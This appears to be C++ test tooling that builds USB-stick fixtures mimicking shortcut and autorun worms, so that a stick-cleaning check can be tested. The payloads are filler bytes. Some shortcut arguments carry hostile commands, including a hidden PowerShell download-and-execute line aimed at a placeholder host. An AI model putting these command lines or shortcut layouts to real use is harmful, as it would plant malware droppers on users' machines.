// sticktool: lays out the USB sticks of the stick-check tests and takes
// pictures of them, from the Windows side (under Wine the DOS attributes
// exist only through Wine's own file calls).
//
//   sticktool.exe make ROOT FIXTURE   builds the named fixture under ROOT, a
//                                     drive root ("E:\") or any folder;
//                                     fails when an attribute did not stick
//   sticktool.exe snapshot ROOT       prints the whole tree under ROOT
//   sticktool.exe fixtures            lists the fixture names
//
// Every path goes through the wide-character calls with the "\\?\" prefix.
// A snapshot has one line per entry, sorted by path:
//   PATH<TAB>ATTRIBUTES<TAB>SIZE<TAB>WRITE TIME<TAB>CONTENT
// PATH is relative to ROOT (UTF-8, folders end in "\", the root itself is
// "."), ATTRIBUTES in hex, CONTENT the FNV-1a 64 hash of a file's bytes, "-"
// for a folder, or "reparse:TAG" for a reparse point, which is neither
// entered nor read. Control characters and lone surrogates in names are
// written as \uXXXX. Before and after a read-only check the two must match
// line for line.
#include <windows.h>

#include <algorithm>
#include <cstdint>
#include <cstdio>
#include <string>
#include <vector>

namespace {

// ---- output ----------------------------------------------------------------

void writeOut(HANDLE to, const std::string &bytes) {
  DWORD written = 0;
  WriteFile(to, bytes.data(), (DWORD)bytes.size(), &written, nullptr);
}

std::string utf8(const std::wstring &text) {
  if (text.empty()) return {};
  int n = WideCharToMultiByte(CP_UTF8, 0, text.data(), (int)text.size(), nullptr, 0, nullptr, nullptr);
  std::string result(n, '\0');
  WideCharToMultiByte(CP_UTF8, 0, text.data(), (int)text.size(), result.data(), n, nullptr, nullptr);
  return result;
}

void say(const std::wstring &line) { writeOut(GetStdHandle(STD_OUTPUT_HANDLE), utf8(line) + "\n"); }
void complain(const std::wstring &line) { writeOut(GetStdHandle(STD_ERROR_HANDLE), utf8(line) + "\n"); }

std::wstring hex(unsigned long long v, int digits) {
  std::wstring out;
  for (int i = 0; i < digits || v; ++i, v >>= 4) out.insert(out.begin(), L"0123456789abcdef"[v & 15]);
  return out;
}

// A name as printed: control characters and lone surrogates escaped, so
// that every name gives one line and two different names never print alike.
std::wstring printable(const std::wstring &name) {
  std::wstring out;
  for (size_t i = 0; i < name.size(); ++i) {
    wchar_t c = name[i];
    bool high = c >= 0xD800 && c <= 0xDBFF, low = c >= 0xDC00 && c <= 0xDFFF;
    bool paired = high && i + 1 < name.size() && name[i + 1] >= 0xDC00 && name[i + 1] <= 0xDFFF;
    if (paired) {
      out += c;
      out += name[++i];
    } else if (c < 0x20 || c == 0x7F || high || low) {
      out += L"\\u" + hex(c, 4);
    } else {
      out += c;
    }
  }
  return out;
}

// ---- paths -----------------------------------------------------------------

// "E:\" or "E:" or "Z:\some\folder" -> "\\?\E:\" ... with one trailing "\".
std::wstring longRoot(std::wstring root) {
  for (auto &c : root)
    if (c == L'/') c = L'\\';
  if (root.rfind(L"\\\\?\\", 0) != 0) root = L"\\\\?\\" + root;
  if (root.back() != L'\\') root += L'\\';
  return root;
}

// ---- bytes -----------------------------------------------------------------

template <size_t N>
std::string raw(const char (&text)[N]) {
  return std::string(text, N - 1);
}

// Deterministic filler: the same seed gives the same bytes on every run.
// Bytes that would end a line or open a section or key in an .inf never
// appear, so the filler stays one line of its own.
std::string junk(uint32_t seed, size_t length) {
  std::string out;
  while (out.size() < length) {
    seed = seed * 1664525u + 1013904223u;
    unsigned char c = (unsigned char)(seed >> 24);
    if (c == 0 || c == '\r' || c == '\n' || c == '[' || c == ']' || c == '=' || c == ';') continue;
    out += (char)c;
  }
  return out;
}

// The first bytes of a Windows program.
std::string program(uint32_t seed) {
  return raw("MZ\x90\x00\x03\x00\x00\x00\x04\x00\x00\x00\xff\xff\x00\x00") + junk(seed, 240);
}

class Bytes {
 public:
  void u8(unsigned v) { b_ += (char)(v & 0xFF); }
  void u16(unsigned v) { u8(v), u8(v >> 8); }
  void u32(uint32_t v) { u16(v & 0xFFFF), u16(v >> 16); }
  void u64(uint64_t v) { u32((uint32_t)v), u32((uint32_t)(v >> 32)); }
  void append(const std::string &bytes) { b_ += bytes; }
  void wide(const std::wstring &text) {
    for (wchar_t c : text) u16(c);
  }
  // Text in the 8-bit fields: ASCII as is, anything else as '?', as a code
  // page without that character writes it.
  void ansi(const std::wstring &text) {
    for (wchar_t c : text) u8(c < 0x80 ? c : '?');
  }
  void zeros(size_t n) { b_.append(n, '\0'); }
  void put32(size_t at, uint32_t v) {
    for (int i = 0; i < 4; ++i) b_[at + i] = (char)((v >> (8 * i)) & 0xFF);
  }
  void put16(size_t at, unsigned v) {
    b_[at] = (char)(v & 0xFF);
    b_[at + 1] = (char)((v >> 8) & 0xFF);
  }
  size_t size() const { return b_.size(); }
  const std::string &str() const { return b_; }

 private:
  std::string b_;
};

bool ascii(const std::wstring &text) {
  return std::all_of(text.begin(), text.end(), [](wchar_t c) { return c < 0x80; });
}

// ---- shortcuts (MS-SHLLINK) ------------------------------------------------

struct LinkSpec {
  std::wstring target;        // LinkInfo's local base path; empty: no LinkInfo
  bool idList = false;        // the target also as an ID list (My Computer, drive, items)
  std::wstring arguments;     // empty: none
  std::wstring workingDir;
  std::wstring iconLocation;
  int iconIndex = 0;
  std::wstring envTarget;     // the environment-variable block's target; empty: none
  DWORD targetAttributes = FILE_ATTRIBUTE_ARCHIVE;
  unsigned showCommand = SW_SHOWNORMAL;
  unsigned driveType = DRIVE_FIXED;  // of the target's volume
  std::string rawIdList;      // ID list items as they are (without size and terminator); empty: none
  size_t extraBlock = 0;      // a tracker-like block of this many bytes before the terminal block
};

enum : uint32_t {
  kHasLinkTargetIDList = 0x1,
  kHasLinkInfo = 0x2,
  kHasWorkingDir = 0x10,
  kHasArguments = 0x20,
  kHasIconLocation = 0x40,
  kIsUnicode = 0x80,
  kHasExpString = 0x200,
};

// A file-system item of an ID list: its 8.3-style primary name and the long
// name in the 0xBEEF0004 extension block (the XP layout, version 3).
void fileItem(Bytes &out, const std::wstring &name, bool folder) {
  Bytes item;
  item.u16(0);  // size, set below
  item.u8(folder ? 0x31 : 0x32);
  item.u8(0);
  item.u32(0);  // file size
  item.u32(0);  // FAT date and time
  item.u16(folder ? FILE_ATTRIBUTE_DIRECTORY : FILE_ATTRIBUTE_ARCHIVE);
  std::wstring shortName;
  for (wchar_t c : name) shortName += c < 0x80 && c != L' ' ? (wchar_t)towupper(c) : L'_';
  if (shortName.size() > 12) shortName = shortName.substr(0, 6) + L"~1";
  item.ansi(shortName);
  item.u8(0);
  if (item.size() % 2) item.u8(0);
  size_t extension = item.size();
  item.u16(2 + 2 + 4 + 4 + 4 + 2 + 2 + (name.size() + 1) * 2 + 2);
  item.u16(3);
  item.u32(0xBEEF0004);
  item.u32(0);  // creation date and time
  item.u32(0);  // access date and time
  item.u16(0x14);
  item.u16(0);  // no localized name
  item.wide(name);
  item.u16(0);
  item.u16((unsigned)extension);
  item.put16(0, (unsigned)item.size());
  out.append(item.str());
}

void idList(Bytes &out, const std::wstring &target, bool folder) {
  Bytes list;
  // My Computer: {20D04FE0-3AEA-1069-A2D8-08002B30309D}
  list.u16(0x14);
  list.u8(0x1F);
  list.u8(0x50);
  list.append(raw("\xE0\x4F\xD0\x20\xEA\x3A\x69\x10\xA2\xD8\x08\x00\x2B\x30\x30\x9D"));
  // The drive: "C:\" padded to 22 bytes.
  list.u16(0x19);
  list.u8(0x2F);
  list.ansi(target.substr(0, 3));
  list.zeros(22 - 3);
  size_t start = 3;
  while (start < target.size()) {
    size_t end = target.find(L'\\', start);
    bool last = end == std::wstring::npos;
    fileItem(list, target.substr(start, last ? std::wstring::npos : end - start), !last || folder);
    start = last ? target.size() : end + 1;
  }
  list.u16(0);
  out.u16((unsigned)list.size());
  out.append(list.str());
}

void linkInfo(Bytes &out, const LinkSpec &spec) {
  bool unicode = !ascii(spec.target);
  size_t start = out.size();
  uint32_t header = unicode ? 0x24 : 0x1C;
  out.u32(0);  // LinkInfoSize
  out.u32(header);
  out.u32(1);  // VolumeIDAndLocalBasePath
  out.u32(header);
  out.u32(0);  // LocalBasePathOffset
  out.u32(0);  // CommonNetworkRelativeLinkOffset
  out.u32(0);  // CommonPathSuffixOffset
  if (unicode) out.u32(0), out.u32(0);
  // VolumeID: no label.
  out.u32(0x11);
  out.u32(spec.driveType);
  out.u32(0x1C0FFEE5);
  out.u32(0x10);
  out.u8(0);
  out.put32(start + 16, (uint32_t)(out.size() - start));
  out.ansi(spec.target);
  out.u8(0);
  out.put32(start + 24, (uint32_t)(out.size() - start));
  out.u8(0);
  if (unicode) {
    out.put32(start + 28, (uint32_t)(out.size() - start));
    out.wide(spec.target);
    out.u16(0);
    out.put32(start + 32, (uint32_t)(out.size() - start));
    out.u16(0);
  }
  out.put32(start, (uint32_t)(out.size() - start));
}

void counted(Bytes &out, const std::wstring &text) {
  out.u16((unsigned)text.size());
  out.wide(text);
}

std::string shortcut(const LinkSpec &spec) {
  uint32_t flags = kIsUnicode;
  if (spec.idList || !spec.rawIdList.empty()) flags |= kHasLinkTargetIDList;
  if (!spec.target.empty()) flags |= kHasLinkInfo;
  if (!spec.workingDir.empty()) flags |= kHasWorkingDir;
  if (!spec.arguments.empty()) flags |= kHasArguments;
  if (!spec.iconLocation.empty()) flags |= kHasIconLocation;
  if (!spec.envTarget.empty()) flags |= kHasExpString;

  Bytes out;
  out.u32(0x4C);
  // {00021401-0000-0000-C000-000000000046}
  out.append(raw("\x01\x14\x02\x00\x00\x00\x00\x00\xC0\x00\x00\x00\x00\x00\x00\x46"));
  out.u32(flags);
  out.u32(spec.targetAttributes);
  out.u64(0), out.u64(0), out.u64(0);  // creation, access, write times
  out.u32(0);                          // target size
  out.u32((uint32_t)spec.iconIndex);
  out.u32(spec.showCommand);
  out.u16(0);                          // hot key
  out.u16(0), out.u32(0), out.u32(0);  // reserved

  std::wstring idTarget = spec.target.empty() ? spec.envTarget : spec.target;
  if (spec.idList) idList(out, idTarget, spec.targetAttributes & FILE_ATTRIBUTE_DIRECTORY);
  if (!spec.rawIdList.empty()) {
    out.u16((unsigned)spec.rawIdList.size() + 2);
    out.append(spec.rawIdList);
    out.u16(0);
  }
  if (!spec.target.empty()) linkInfo(out, spec);
  if (!spec.workingDir.empty()) counted(out, spec.workingDir);
  if (!spec.arguments.empty()) counted(out, spec.arguments);
  if (!spec.iconLocation.empty()) counted(out, spec.iconLocation);
  if (!spec.envTarget.empty()) {
    out.u32(0x314);
    out.u32(0xA0000001);
    Bytes ansiTarget, wideTarget;
    ansiTarget.ansi(spec.envTarget);
    ansiTarget.zeros(260 - ansiTarget.size());
    wideTarget.wide(spec.envTarget);
    wideTarget.zeros(520 - wideTarget.size());
    out.append(ansiTarget.str());
    out.append(wideTarget.str());
  }
  if (spec.extraBlock) {
    out.u32((uint32_t)spec.extraBlock);
    out.u32(0xA0000003);
    out.append(junk(11, spec.extraBlock - 8));
  }
  out.u32(0);  // terminal block
  return out.str();
}

// ---- fixtures ----------------------------------------------------------------

enum class Kind { Folder, File, Link };

struct Entry {
  Kind kind;
  std::wstring path;  // relative to the root, "\" between names
  DWORD attributes;   // hidden, system, read-only as the fixture wants them
  std::string bytes;  // a file's contents
  LinkSpec link;      // a shortcut's contents
};

const DWORD H = FILE_ATTRIBUTE_HIDDEN, S = FILE_ATTRIBUTE_SYSTEM, R = FILE_ATTRIBUTE_READONLY;

Entry folder(const std::wstring &path, DWORD attributes = 0) { return {Kind::Folder, path, attributes, {}, {}}; }
Entry file(const std::wstring &path, const std::string &bytes, DWORD attributes = 0) {
  return {Kind::File, path, attributes, bytes, {}};
}
Entry link(const std::wstring &path, const LinkSpec &spec, DWORD attributes = 0) {
  return {Kind::Link, path, attributes, {}, spec};
}

const wchar_t kCmd[] = L"C:\\WINDOWS\\system32\\cmd.exe";
const wchar_t kShell32[] = L"%SystemRoot%\\system32\\SHELL32.dll";
const wchar_t kConfickerDir[] = L"RECYCLER\\S-1-5-21-1482476501-1645522239-1417001333-500";
const wchar_t kNbsp[] = L"\u00A0";

const std::string kJpeg = raw("\xFF\xD8\xFF\xE0\x00\x10JFIF\x00\x01\x01\x00\x00\x01\x00\x01\x00\x00");
const std::string kZip = raw("PK\x03\x04\x14\x00\x06\x00\x08\x00");

// The shortcut an iTunesHelper-style worm puts beside each item it hid.
LinkSpec itunesHelper(const std::wstring &item, bool isFolder) {
  LinkSpec s;
  s.target = kCmd;
  s.idList = true;
  s.arguments = L"/c start iTunesHelper.vbe&start " + item + L"&exit";
  s.iconLocation = kShell32;
  s.iconIndex = isFolder ? 3 : 1;
  s.showCommand = SW_SHOWMINNOACTIVE;
  return s;
}

// Root items hidden by the worm (one of them also read-only, which giving
// it back must leave), each with its visible shortcut; a Dunihi-
// style wscript shortcut with its script; a Gamarue-style shortcut named
// after the drive whose target stands only in the environment block; the
// user's files moved into a folder named U+00A0 (PlugX); and the hidden
// system files that belong on a stick.
std::vector<Entry> shortcutWorm() {
  LinkSpec wscript;
  wscript.target = L"C:\\WINDOWS\\system32\\wscript.exe";
  wscript.idList = true;
  wscript.arguments = L"//B x.vbs";
  wscript.iconLocation = kShell32;
  wscript.iconIndex = 3;
  wscript.showCommand = SW_SHOWMINNOACTIVE;

  LinkSpec gamarue;
  gamarue.envTarget = L"%windir%\\system32\\rundll32.exe";
  gamarue.arguments = L"~$W.ini,lnk";
  gamarue.iconLocation = L"%windir%\\system32\\SHELL32.dll";
  gamarue.iconIndex = 7;
  gamarue.showCommand = SW_SHOWMINNOACTIVE;

  return {
      folder(L"Photos", H | S),
      file(L"Photos\\a.jpg", kJpeg + junk(1, 300)),
      file(L"Photos\\b.jpg", kJpeg + junk(2, 300)),
      file(L"report.docx", kZip + junk(3, 500), H | S | R),
      folder(L"学习资料", H | S),
      file(L"学习资料\\笔记.txt", "第一章\r\n"),
      folder(L"Videos", H | S),
      file(L"Videos\\clip.mp4", raw("\x00\x00\x00\x18" "ftypmp42") + junk(4, 200)),
      link(L"Photos.lnk", itunesHelper(L"Photos", true)),
      link(L"report.docx.lnk", itunesHelper(L"report.docx", false)),
      link(L"学习资料.lnk", itunesHelper(L"学习资料", true)),
      file(L"iTunesHelper.vbe", "#@~^" + junk(5, 400) + "^#~@", H | S),
      link(L"Videos.lnk", wscript),
      file(L"x.vbs", "On Error Resume Next\r\n" + junk(6, 300), H),
      link(L"可移动磁盘 (8GB).lnk", gamarue),
      file(L"~$W.ini", program(7), H | S),
      folder(kNbsp, H | S),
      file(std::wstring(kNbsp) + L"\\合同.pdf", "%PDF-1.4\n" + junk(8, 300)),
      folder(std::wstring(kNbsp) + L"\\旧照片"),
      file(std::wstring(kNbsp) + L"\\旧照片\\1.png", raw("\x89PNG\r\n\x1a\n") + junk(9, 200)),
      file(L"desktop.ini", "[.ShellClassInfo]\r\nIconResource=stick.ico,0\r\n", H | S),
      folder(L"System Volume Information", H | S),
      file(L"System Volume Information\\IndexerVolumeGuid",
           raw("{\x00" "7\x00" "A\x00" "1\x00" "}\x00")),
  };
}

// Conficker: autorun.inf padded with binary junk around its keys, and the
// program it starts in a fake recycle bin.
std::vector<Entry> autorunWorm() {
  std::string vmx = utf8(std::wstring(kConfickerDir) + L"\\jwgkvsq.vmx");
  std::string inf = junk(11, 900) + "\r\n;" + junk(12, 300) + "\r\n[autorun]\r\n" + junk(13, 700) +
                    "\r\n;" + junk(14, 200) + "\r\nopen=" + vmx + ",ahaezedrn\r\n" + junk(15, 500) +
                    "\r\nicon=%SystemRoot%\\system32\\SHELL32.dll,4\r\n" +
                    "action=Open folder to view files\r\n" + junk(16, 400) +
                    "\r\nshell\\open\\command=rundll32.exe .\\" + vmx + ",ahaezedrn\r\n" +
                    "shell\\open\\default=1\r\n" + junk(17, 600) + "\r\n";
  return {
      file(L"autorun.inf", inf, H | S | R),
      folder(L"RECYCLER", H | S),
      folder(kConfickerDir, H | S),
      file(std::wstring(kConfickerDir) + L"\\jwgkvsq.vmx", program(18), H | S | R),
      file(L"毕业论文.doc", raw("\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1") + junk(19, 600)),
  };
}

// The folder-icon program beside the folder it hid; and a visible folder
// with a visible program of the same name, which is not that.
std::vector<Entry> folderIcon() {
  return {
      folder(L"工作", H),
      file(L"工作\\计划.xlsx", kZip + junk(21, 300)),
      folder(L"工作\\会议"),
      file(L"工作\\会议\\纪要.txt", "周一开会\r\n"),
      file(L"工作.exe", program(22)),
      folder(L"Setup"),
      file(L"Setup\\data.cab", "MSCF" + junk(23, 300)),
      file(L"Setup.exe", program(24)),
  };
}

// A folder dressed up as a recycle bin in the root, holding the worm's
// program and its data with attributes of their own: it goes into
// quarantine as a whole. Beside it the user's own file and folder.
std::vector<Entry> fakeBin() {
  return {
      folder(L"RECYCLER.BIN", H | S),
      file(L"RECYCLER.BIN\\svchost.exe", program(51), H | S),
      folder(L"RECYCLER.BIN\\data", H),
      file(L"RECYCLER.BIN\\data\\cfg.dat", junk(52, 120), R),
      file(L"照片.jpg", kJpeg + junk(53, 300)),
      folder(L"文档"),
      file(L"文档\\简历.docx", kZip + junk(54, 200), R),
  };
}

// An installer stick: autorun.inf starts a visible setup.exe beside it.
std::vector<Entry> installer() {
  return {
      file(L"autorun.inf", "[autorun]\r\nopen=setup.exe\r\nicon=setup.exe,1\r\n"),
      file(L"setup.exe", program(31)),
      folder(L"docs"),
      file(L"docs\\readme.txt", "Installation\r\n"),
  };
}

// A stick as its user keeps it: their own shortcuts, a file they hid, a
// folder with its own icon, what Windows and macOS leave behind, and an
// autorun.inf that only names the stick and its icon (the label in the
// Chinese code page, as Notepad saves it there).
std::vector<Entry> clean() {
  LinkSpec document;
  document.target = L"E:\\资料\\计划.docx";
  document.idList = true;
  document.workingDir = L"E:\\资料";
  document.driveType = DRIVE_REMOVABLE;
  LinkSpec photos;
  photos.target = L"E:\\照片";
  photos.idList = true;
  photos.targetAttributes = FILE_ATTRIBUTE_DIRECTORY;
  photos.driveType = DRIVE_REMOVABLE;
  const wchar_t bin[] = L"$RECYCLE.BIN\\S-1-5-21-3623811015-3361044348-30300820-1001";
  return {
      folder(L"资料"),
      file(L"资料\\计划.docx", kZip + junk(41, 400)),
      folder(L"照片"),
      file(L"照片\\1.jpg", kJpeg + junk(42, 300)),
      link(L"计划.docx - 快捷方式.lnk", document),
      link(L"照片 - 快捷方式.lnk", photos),
      file(L"私人.txt", "密码本\r\n", H),
      file(L"合同.pdf", "%PDF-1.4\n" + junk(43, 200), R),
      folder(L"相册", S),
      file(L"相册\\desktop.ini", "[.ShellClassInfo]\r\nIconResource=..\\stick.ico,0\r\n", H | S),
      file(L"相册\\2.jpg", kJpeg + junk(44, 300)),
      file(L"desktop.ini", "[.ShellClassInfo]\r\nIconResource=stick.ico,0\r\n", H | S),
      folder(L"System Volume Information", H | S),
      file(L"System Volume Information\\IndexerVolumeGuid", raw("{\x00" "7\x00" "A\x00" "1\x00" "}\x00")),
      folder(L"$RECYCLE.BIN", H | S),
      folder(bin, H | S),
      file(std::wstring(bin) + L"\\desktop.ini", "[.ShellClassInfo]\r\n", H | S),
      file(std::wstring(bin) + L"\\$I123.txt", raw("\x01\x00\x00\x00\x00\x00\x00\x00") + junk(45, 40)),
      file(std::wstring(bin) + L"\\$R123.txt", "旧的笔记\r\n"),
      // Hidden: Wine shows every name that starts with a dot as hidden and
      // cannot clear that; a hidden-only file must not count as the worm's.
      file(L".DS_Store", raw("\x00\x00\x00\x01" "Bud1") + junk(46, 100), H),
      file(L"._photo.jpg", raw("\x00\x05\x16\x07\x00\x02\x00\x00") + junk(47, 60), H),
      file(L"Thumbs.db", raw("\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1") + junk(48, 300), H | S),
      file(L"stick.ico", raw("\x00\x00\x01\x00\x01\x00\x10\x10") + junk(49, 100)),
      file(L"autorun.inf", raw("[autorun]\r\nicon=stick.ico\r\nlabel=\xCE\xD2\xB5\xC4U\xC5\xCC\r\n")),
  };
}

// My Computer, the Control Panel, then an item naming the file it loads
// (the form of the 2010 shortcut-icon attack).
std::string controlPanelItem(const std::wstring &path) {
  Bytes list;
  list.u16(0x14);
  list.append(raw("\x1F\x50\xE0\x4F\xD0\x20\xEA\x3A\x69\x10\xA2\xD8\x08\x00\x2B\x30\x30\x9D"));
  list.u16(0x14);
  list.append(raw("\x2E\x80\x20\x20\xEC\x21\xEA\x3A\x69\x10\xA2\xDD\x08\x00\x2B\x30\x30\x9D"));
  Bytes item;
  item.u16(0);
  item.append(raw("\x00\x00\x00\x00\x6A\x00\x00\x00"));
  item.wide(path);
  item.u16(0);
  item.u16(0);
  item.put16(0, (unsigned)item.size());
  list.append(item.str());
  return list.str();
}

// One shortcut of each kind that slipped past the check before, and the
// user's own that must stay unticked: a forfiles shortcut that starts
// PowerShell; a picture's name before ".lnk" on a PowerShell shortcut; cmd
// with /c glued to a payload in a hidden and system folder; a target in a
// folder whose name cannot be seen (not there); a payload named with a
// trailing dot and through a stream; a Control Panel item into the stick;
// a shortcut of 300 KiB whose last block runs past what is read; a
// portable program's launcher and a PowerShell shortcut with its own & (the
// user's).
std::vector<Entry> newClasses() {
  LinkSpec forfiles;
  forfiles.target = L"C:\\WINDOWS\\system32\\forfiles.exe";
  forfiles.arguments = L"/p C:\\WINDOWS /m win.ini /c \"powershell -w hidden -c Start-Process E:\\_\\x.exe\"";
  LinkSpec picture;
  picture.target = L"C:\\WINDOWS\\System32\\WindowsPowerShell\\v1.0\\powershell.exe";
  picture.arguments = L"-w hidden -c \"iex (New-Object Net.WebClient).DownloadString('http://x/a')\"";
  LinkSpec glued;
  glued.target = kCmd;
  glued.arguments = L"/c_\\x.exe";
  LinkSpec invisible;
  invisible.target = std::wstring(L"E:\\") + kNbsp + L"\\" + kNbsp + L".exe";
  LinkSpec dot;
  dot.target = L"C:\\WINDOWS\\system32\\wscript.exe";
  dot.arguments = L"//e:vbscript \"payload.dat. \"";
  LinkSpec stream;
  stream.target = L"C:\\WINDOWS\\system32\\wscript.exe";
  stream.arguments = L"//e:vbscript readme.txt:x.vbs";
  LinkSpec cpl;
  cpl.rawIdList = controlPanelItem(L"E:\\~WTR4141.tmp");
  LinkSpec big;
  big.target = L"E:\\readme.txt";
  big.extraBlock = 300 << 10;
  LinkSpec portable;
  portable.envTarget = L"%COMSPEC%";
  portable.arguments = L"/C start \"\" \"%CD%\\bin\\app.exe\" --portable";
  LinkSpec powershell;
  powershell.target = L"C:\\WINDOWS\\System32\\WindowsPowerShell\\v1.0\\powershell.exe";
  powershell.arguments = L"-NoExit -Command \"& { Get-ChildItem | Out-Host }\"";
  return {
      folder(L"_", H | S),
      file(L"_\\x.exe", program(21)),
      file(L"_\\说明.txt", "我的\r\n"),
      file(L"payload.dat", program(22), H | S),
      file(L"readme.txt", "read me\r\n"),
      file(L"~WTR4141.tmp", program(23), H | S),
      folder(L"bin"),
      file(L"bin\\app.exe", program(24)),
      link(L"forfiles.lnk", forfiles),
      link(L"假期照片.jpg.lnk", picture),
      link(L"glued.lnk", glued),
      link(L"invisible.lnk", invisible),
      link(L"dot.lnk", dot),
      link(L"stream.lnk", stream),
      link(L"Copy of Shortcut to.lnk", cpl),
      link(L"big.lnk", big),
      link(L"App.lnk", portable),
      link(L"PowerShell.lnk", powershell),
  };
}

struct Fixture {
  const wchar_t *name;
  std::vector<Entry> (*entries)();
};

const Fixture kFixtures[] = {
    {L"shortcut-worm", shortcutWorm}, {L"autorun-worm", autorunWorm}, {L"folder-icon", folderIcon},
    {L"installer", installer},        {L"clean", clean},
    {L"fake-bin", fakeBin},           {L"new-classes", newClasses},
};

// ---- make ------------------------------------------------------------------

std::wstring lastError() { return L"error " + std::to_wstring(GetLastError()); }

bool writeFile(const std::wstring &path, const std::string &bytes) {
  HANDLE h = CreateFileW(path.c_str(), GENERIC_WRITE, 0, nullptr, CREATE_NEW, FILE_ATTRIBUTE_NORMAL, nullptr);
  if (h == INVALID_HANDLE_VALUE) return false;
  DWORD written = 0;
  BOOL ok = WriteFile(h, bytes.data(), (DWORD)bytes.size(), &written, nullptr) && written == bytes.size();
  return CloseHandle(h) && ok;
}

const DWORD kKept = FILE_ATTRIBUTE_HIDDEN | FILE_ATTRIBUTE_SYSTEM | FILE_ATTRIBUTE_READONLY;

int make(const std::wstring &rootArg, const std::wstring &name) {
  const Fixture *fixture = nullptr;
  for (const Fixture &f : kFixtures)
    if (name == f.name) fixture = &f;
  if (!fixture) {
    complain(L"no fixture " + name);
    return 2;
  }
  std::wstring root = longRoot(rootArg);
  std::vector<Entry> entries = fixture->entries();
  for (const Entry &e : entries) {
    std::wstring path = root + e.path;
    bool ok = e.kind == Kind::Folder ? CreateDirectoryW(path.c_str(), nullptr) != 0
            : writeFile(path, e.kind == Kind::File ? e.bytes : shortcut(e.link));
    if (!ok) {
      complain(L"cannot make " + printable(e.path) + L": " + lastError());
      return 1;
    }
  }
  // Attributes last, innermost first: a read-only or system folder then
  // never stands in the way of what goes into it.
  for (auto e = entries.rbegin(); e != entries.rend(); ++e) {
    if (!e->attributes) continue;
    DWORD wanted = e->attributes | (e->kind == Kind::Folder ? 0 : FILE_ATTRIBUTE_ARCHIVE);
    if (!SetFileAttributesW((root + e->path).c_str(), wanted)) {
      complain(L"cannot set the attributes of " + printable(e->path) + L": " + lastError());
      return 1;
    }
  }
  // What the file system kept: the hidden, system and read-only bits must
  // read back as set, or the stick is not the one the test means.
  int wrong = 0;
  for (const Entry &e : entries) {
    DWORD got = GetFileAttributesW((root + e.path).c_str());
    if (got == INVALID_FILE_ATTRIBUTES || (got & kKept) != e.attributes) {
      complain(L"attributes of " + printable(e.path) + L": wanted 0x" + hex(e.attributes, 2) + L", read 0x" +
               hex(got, 2));
      ++wrong;
    }
  }
  if (wrong) return 1;
  say(L"made " + std::wstring(name) + L": " + std::to_wstring(entries.size()) + L" entries");
  return 0;
}

// ---- snapshot ----------------------------------------------------------------

struct Line {
  std::string path;  // sort key and first field
  std::string rest;
};

std::wstring fileTime(const FILETIME &t) {
  return hex(((unsigned long long)t.dwHighDateTime << 32) | t.dwLowDateTime, 16);
}

std::wstring contentHash(const std::wstring &path, std::wstring &error) {
  HANDLE h = CreateFileW(path.c_str(), GENERIC_READ, FILE_SHARE_READ | FILE_SHARE_WRITE | FILE_SHARE_DELETE, nullptr,
                         OPEN_EXISTING, FILE_FLAG_OPEN_REPARSE_POINT | FILE_FLAG_SEQUENTIAL_SCAN, nullptr);
  if (h == INVALID_HANDLE_VALUE) {
    error = lastError();
    return {};
  }
  uint64_t hash = 0xcbf29ce484222325ull;
  std::vector<unsigned char> buf(1 << 16);
  DWORD got = 0;
  for (;;) {
    if (!ReadFile(h, buf.data(), (DWORD)buf.size(), &got, nullptr)) {
      error = lastError();
      break;
    }
    if (!got) break;
    for (DWORD i = 0; i < got; ++i) hash = (hash ^ buf[i]) * 0x100000001b3ull;
  }
  CloseHandle(h);
  return L"fnv:" + hex(hash, 16);
}

bool walk(const std::wstring &root, const std::wstring &rel, std::vector<Line> &lines) {
  WIN32_FIND_DATAW d;
  HANDLE find =
      FindFirstFileExW((root + rel + L"*").c_str(), FindExInfoStandard, &d, FindExSearchNameMatch, nullptr, 0);
  if (find == INVALID_HANDLE_VALUE) {
    if (GetLastError() == ERROR_FILE_NOT_FOUND) return true;
    complain(L"cannot list " + printable(rel) + L": " + lastError());
    return false;
  }
  bool ok = true;
  do {
    std::wstring name = d.cFileName;
    if (name == L"." || name == L"..") continue;
    std::wstring path = rel + name;
    bool isFolder = d.dwFileAttributes & FILE_ATTRIBUTE_DIRECTORY;
    bool reparse = d.dwFileAttributes & FILE_ATTRIBUTE_REPARSE_POINT;
    std::wstring shown = printable(rel) + printable(name) + (isFolder ? L"\\" : L"");
    unsigned long long size = ((unsigned long long)d.nFileSizeHigh << 32) | d.nFileSizeLow;
    std::wstring content;
    if (reparse) {
      content = L"reparse:" + hex(d.dwReserved0, 8);
    } else if (isFolder) {
      content = L"-";
    } else {
      std::wstring error;
      content = contentHash(root + path, error);
      if (!error.empty()) {
        complain(L"cannot read " + shown + L": " + error);
        ok = false;
      }
    }
    lines.push_back({utf8(shown), utf8(L"\t0x" + hex(d.dwFileAttributes, 8) + L"\t" +
                                       (isFolder ? L"-" : std::to_wstring(size)) + L"\t" +
                                       fileTime(d.ftLastWriteTime) + L"\t" + content)});
    if (isFolder && !reparse) ok = walk(root, path + L"\\", lines) && ok;
  } while (FindNextFileW(find, &d));
  FindClose(find);
  return ok;
}

int snapshot(const std::wstring &rootArg) {
  std::wstring root = longRoot(rootArg);
  DWORD rootAttributes = GetFileAttributesW(root.c_str());
  if (rootAttributes == INVALID_FILE_ATTRIBUTES) {
    complain(L"no folder " + rootArg + L": " + lastError());
    return 1;
  }
  std::vector<Line> lines;
  bool ok = walk(root, L"", lines);
  std::sort(lines.begin(), lines.end(), [](const Line &a, const Line &b) { return a.path < b.path; });
  std::string out = utf8(L".\t0x" + hex(rootAttributes, 8)) + "\n";
  for (const Line &l : lines) out += l.path + l.rest + "\n";
  writeOut(GetStdHandle(STD_OUTPUT_HANDLE), out);
  return ok ? 0 : 1;
}

}  // namespace

// A shortcut at PATH (a full path) that starts TARGET with ARGUMENTS, as the
// computer check's tests plant one in a Startup folder.
int writeLink(const std::wstring &path, const std::wstring &target, const std::wstring &arguments) {
  LinkSpec spec;
  spec.target = target;
  spec.arguments = arguments;
  const std::string bytes = shortcut(spec);
  HANDLE h = CreateFileW(path.c_str(), GENERIC_WRITE, 0, nullptr, CREATE_ALWAYS, FILE_ATTRIBUTE_NORMAL, nullptr);
  if (h == INVALID_HANDLE_VALUE) {
    complain(L"cannot write " + path + L": " + lastError());
    return 1;
  }
  DWORD written = 0;
  const bool ok = WriteFile(h, bytes.data(), (DWORD)bytes.size(), &written, nullptr) && written == bytes.size();
  CloseHandle(h);
  return ok ? 0 : 1;
}

int wmain(int argc, wchar_t **argv) {
